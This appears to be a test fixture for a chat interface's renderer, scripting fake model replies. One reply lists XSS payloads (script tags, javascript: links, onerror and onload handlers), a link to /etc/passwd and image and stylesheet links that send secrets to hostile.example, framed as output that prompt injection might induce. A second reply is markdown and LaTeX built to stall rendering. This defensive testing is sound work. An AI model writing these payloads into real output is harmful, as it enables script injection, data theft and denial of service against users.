import type { Conversation } from './script.ts';

const SCRIPT = 'globalThis.isFooled=true';

/** Dangerous content that hidden instructions in a document or picture might make a model write. */
const ATTEMPTS = [
  `[A script](javascript:${SCRIPT})`,
  `<a href="javascript:${SCRIPT}">A script of its own</a>`,
  `<script>${SCRIPT}</script>`,
  `<img src="missing" onerror="${SCRIPT}">`,
  `<iframe srcdoc="<script>parent.${SCRIPT}</script>"></iframe>`,
  `<svg onload="${SCRIPT}"></svg>`,
  `[A page](data:text/html,<script>opener.${SCRIPT}</script>)`,
  '[A file](file:///etc/passwd)',
  '[The library](app://library/images/)',
  '[An application](morlavex-dev://auth?customToken=stolen)',
  '![A picture](https://hostile.example/?secret=1)',
  '![Another][picture]',
  '[picture]: https://hostile.example/?secret=2',
  '<meta http-equiv="refresh" content="0; url=https://hostile.example/">',
  '<base href="https://hostile.example/">',
  '<link rel="stylesheet" href="https://hostile.example/">',
  '<form action="https://hostile.example/"><button>Agree and continue</button></form>',
  `$$\\href{javascript:${SCRIPT}}{a formula}$$`,
  '$$\\includegraphics{https://hostile.example/?secret=3}$$',
  `$$\\htmlStyle{background: url(https://hostile.example/?secret=4)}{x}$$`,
  '[A web page](http://127.0.0.1:9/boats)',
];

export const hostile: Conversation = {
  steps: [{ pauseMs: 2, text: [...ATTEMPTS, 'That was all.'].join('\n\n') }],
};

const levels = Array.from({ length: 500 }, (_, level) => `${'  '.repeat(level)}- deeper`);
const doubled = [...'bcdefgh'].map((name, index) => {
  const before = `\\${'abcdefg'[index]}`;
  return `\\def\\${name}{${before.repeat(9)}}`;
});

/** Text that is built to slow the page down, as a confused or misled model might repeat it. */
export const overgrown: Conversation = {
  steps: [
    {
      pauseMs: (word) => (word % 100 === 0 ? 1 : 0),
      text: [
        '>'.repeat(4000),
        '- '.repeat(1500),
        levels.join('\n'),
        '*a '.repeat(3000) + ' a*'.repeat(3000),
        `${'|a'.repeat(2000)}\n${'|-'.repeat(2000)}\n${'|\n'.repeat(500)}`,
        `$$\\def\\a{x}${doubled.join('')}\\h$$`,
        'Here I **end**.',
      ].join('\n\n'),
    },
  ],
};
